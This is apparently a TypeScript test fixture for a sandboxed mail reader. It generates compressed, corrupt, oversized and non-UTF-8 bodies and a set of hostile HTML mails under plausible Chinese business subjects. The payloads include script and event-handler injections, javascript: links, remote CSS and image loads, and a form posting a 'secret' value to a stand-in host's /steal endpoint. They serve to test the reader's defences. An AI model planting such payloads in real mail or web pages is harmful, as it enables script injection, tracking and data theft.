import { BinaryWriter } from '@bufbuild/protobuf/wire';

/**
 * How the stand-in stores a mail's body, so the reader meets every kind a real mailbox serves: a Snappy
 * block sent without a compression field (the enumeration's first value), plain UTF-8, nothing at all,
 * bytes that are no Snappy block, a block that claims more than the reader may unpack, bytes that are
 * not UTF-8, and hostile markup.
 */
export type SandboxBodyKind = 'snappy' | 'plain' | 'empty' | 'corrupt' | 'overLimit' | 'nonUtf8';

export interface SandboxBody {
  kind: SandboxBodyKind;
  html?: string;
}

/** A Snappy block of literals only: valid for any reader, and all the stand-in needs to produce. */
export function snappyLiterals(data: Uint8Array): Uint8Array {
  // the block opens with its length as a varint, the same encoding a protobuf writer makes
  const out: number[] = [...new BinaryWriter().uint32(data.length).finish()];
  for (let at = 0; at < data.length; at += 65_536) {
    const chunk = data.subarray(at, Math.min(data.length, at + 65_536));
    const n = chunk.length - 1;
    if (n < 60) out.push(n << 2);
    else if (n < 0x100) out.push(60 << 2, n);
    else out.push(61 << 2, n & 0xff, n >> 8);
    for (const b of chunk) out.push(b);
  }
  return Uint8Array.from(out);
}

/** What a stored mail's body is made from: its body as stored, or without one its summary. */
export interface BodySource {
  readonly summary: string;
  readonly body?: SandboxBody;
}

/** The body shown when a seed gives none: the summary as a paragraph. */
export function defaultBodyHtml(m: BodySource): string {
  const escaped = m.summary.replace(/[&<>"']/g, (c) => `&#${c.charCodeAt(0)};`);
  return `<div style="font-family:sans-serif"><p>${escaped}</p><p>Best regards</p></div>`;
}

/** The stored bytes of a body and the compression its answer names; unset stays unset. */
export function bodyBytesOf(m: BodySource): { content: Uint8Array; compression: 'unset' | 'none' } {
  const body = m.body ?? { kind: 'plain' };
  const html = new TextEncoder().encode(body.html ?? defaultBodyHtml(m));
  switch (body.kind) {
    case 'snappy':
      return { content: snappyLiterals(html), compression: 'unset' };
    case 'plain':
      return { content: html, compression: 'none' };
    case 'empty':
      return { content: new Uint8Array(), compression: 'none' };
    case 'corrupt':
      // a literal that runs past the end of its block
      return { content: Uint8Array.from([0x40, 0xf0, 0x3f, 0x41]), compression: 'unset' };
    case 'overLimit':
      // the length varint claims 512 MB, above what the reader unpacks
      return { content: Uint8Array.from([0x80, 0x80, 0x80, 0x80, 0x02, 0x00, 0x41]), compression: 'unset' };
    case 'nonUtf8':
      return {
        content: Uint8Array.from([0x3c, 0x70, 0x3e, 0xff, 0xfe, 0x3c, 0x2f, 0x70, 0x3e]),
        compression: 'none',
      };
  }
}

/** Hostile markup of every kind the reader must defuse; none of it may run or fetch anything. */
export const HOSTILE_BODY = [
  '<p id="hostile-visible">安全检查正文</p>',
  '<script>parent.document.title="pwned";window.top.__mailCanary="script"</script>',
  '<img src="cid:logo" onerror="top.__mailCanary=\'handler\'">',
  '<a id="js-link" href="javascript:top.__mailCanary=\'link\'">点我</a>',
  '<svg><script>top.__mailCanary="svg"</script><circle r="4"/></svg>',
  '<div style="background:url(https://remote.sandbox.example/track.png)">css</div>',
  '<style>@import url("https://remote.sandbox.example/x.css");</style>',
  '<meta http-equiv="refresh" content="0;url=https://remote.sandbox.example/">',
  '<form action="https://remote.sandbox.example/steal"><input name="q"></form>',
  '<base href="https://remote.sandbox.example/">',
  '<iframe src="https://remote.sandbox.example/frame"></iframe>',
  '<object data="https://remote.sandbox.example/o.swf"></object>',
  '<img src="https://remote.sandbox.example/pixel.png" alt="remote">',
  '<a id="outside-link" href="https://www.example.org/offer">外部链接</a>',
].join('');

const REMOTE = 'https://remote.sandbox.example';

/** The inbox's mails whose stored bodies the reader meets at their worst, under subjects a customer could send. */
export const BODY_KIND_SUBJECTS = {
  hostile: '迪拜照明展邀请函',
  corrupt: '装箱单（更新版）',
  empty: '转发：付款水单',
  overLimit: '2027 产品目录',
  nonUtf8: 'Re: 报价确认',
} as const;

/** Subjects a trading partner's mail could carry: the demo inbox shows these among real mails. */
const SAFETY_SUBJECTS: Readonly<Record<string, string>> = {
  script: '展会名录更新',
  handler: '新品图片',
  jsLink: '在线对账单',
  svgScript: '公司标志矢量图',
  cssUrl: '季度促销',
  cssImport: '产品样式说明',
  metaRefresh: '网站迁移通知',
  formAction: '供应商信息调查',
  base: '报价链接',
  iframe: '工厂视频介绍',
  object: '产品演示文件',
  remoteImages: '新品海报',
};

/**
 * One mail per hostile kind, each with its own marker and an outside link, so a reader that defuses one kind
 * by accident of another is caught; and one with remote pictures, which load only through the image proxy.
 * Their ids are fixed so flows can open each by its address.
 */
export const SAFETY_MAILS: readonly { id: string; kind: string; subject: string; html: string }[] = [
  ['script', '<script>parent.document.title="pwned";top.__mailCanary="script"</script>'],
  [
    'handler',
    '<img src="cid:logo" onerror="top.__mailCanary=\'handler\'">' +
      '<p id="kind-target" onclick="top.__mailCanary=\'click\'">点这里</p>',
  ],
  ['jsLink', '<a id="kind-target" href="javascript:top.__mailCanary=\'link\'">点我</a>'],
  [
    'svgScript',
    '<svg><script>top.__mailCanary="svg"</script><circle r="4"/></svg>' +
      '<svg onload="top.__mailCanary=\'svgload\'"><a href="javascript:top.__mailCanary=\'svglink\'">' +
      '<text id="kind-target" x="80" y="20">svg</text></a></svg>',
  ],
  ['cssUrl', `<div id="kind-target" style="background:url(${REMOTE}/track.png);height:20px">css</div>`],
  ['cssImport', `<style>@import url("${REMOTE}/x.css");p{background:url(${REMOTE}/bg.png)}</style>`],
  ['metaRefresh', `<meta http-equiv="refresh" content="0;url=${REMOTE}/">`],
  [
    'formAction',
    `<form action="${REMOTE}/steal" method="post"><input name="q" value="secret">` +
      '<button id="kind-target" type="submit">提交</button></form>',
  ],
  ['base', `<base href="${REMOTE}/"><a id="kind-target" href="offer">相对链接</a>`],
  [
    'iframe',
    `<iframe src="${REMOTE}/frame"></iframe><iframe srcdoc="<script>top.__mailCanary='srcdoc'</script>"></iframe>`,
  ],
  ['object', `<object data="${REMOTE}/o.swf"></object><embed src="${REMOTE}/e.swf">`],
  [
    'remoteImages',
    `<img id="remote-banner" src="${REMOTE}/banner.png" alt="banner">` +
      '<img id="remote-pixel" src="//remote.sandbox.example/pixel.png" alt="">',
  ],
].map(([kind, piece], i) => ({
  id: String(7_900_001 + i),
  kind: kind!,
  subject: SAFETY_SUBJECTS[kind!]!,
  html:
    `<p id="kind-visible">${SAFETY_SUBJECTS[kind!]!}</p>${piece}` +
    '<a id="outside-link" href="https://www.example.org/offer">外部链接</a>',
}));
